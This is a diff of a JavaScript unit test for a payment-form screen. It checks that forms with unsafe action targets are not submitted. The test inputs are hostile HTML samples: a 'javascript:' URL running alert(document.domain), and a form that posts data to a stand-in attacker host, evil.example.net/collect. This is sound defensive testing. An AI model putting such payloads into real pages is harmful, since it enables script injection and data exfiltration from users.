@@ -40,10 +40,16 @@ describe('FarmPayFormScreen', () => {
     expect(toastText()).toBe('');
   });
 
-  it('refuses a form that leads anywhere but a web address', async () => {
-    const { wrapper } = await mountScreen(FarmPayFormScreen, 'farmPayForm', { htmls: '<form action="javascript:alert(document.domain)"></form>' });
+  it.each([
+    ['a script address', '<form action="javascript:alert(document.domain)"></form>'],
+    ['another site', '<form action="https://evil.example.net/collect" method="post"><input name="sfzh" value="1"></form>'],
+    ['plain http to the gateway host', '<form action="http://gateway.example.com/pay"></form>'],
+    ['the app itself', `<form action="${window.location.origin}/#/farm/home"></form>`],
+    ['a relative address', '<form action="/kvra/alipay/pay"></form>'],
+  ])('posts nothing and says so for a form to %s', async (_label, htmls) => {
+    const { wrapper } = await mountScreen(FarmPayFormScreen, 'farmPayForm', { htmls });
     expect(gateway.submitted).toEqual([]);
-    expect(toastText()).toBe('支付地址无效，已拒绝打开');
+    expect(toastText()).toBe('请求失败');
     expect(wrapper.find('.farm-payform__body').text()).toBe('');
   });
 
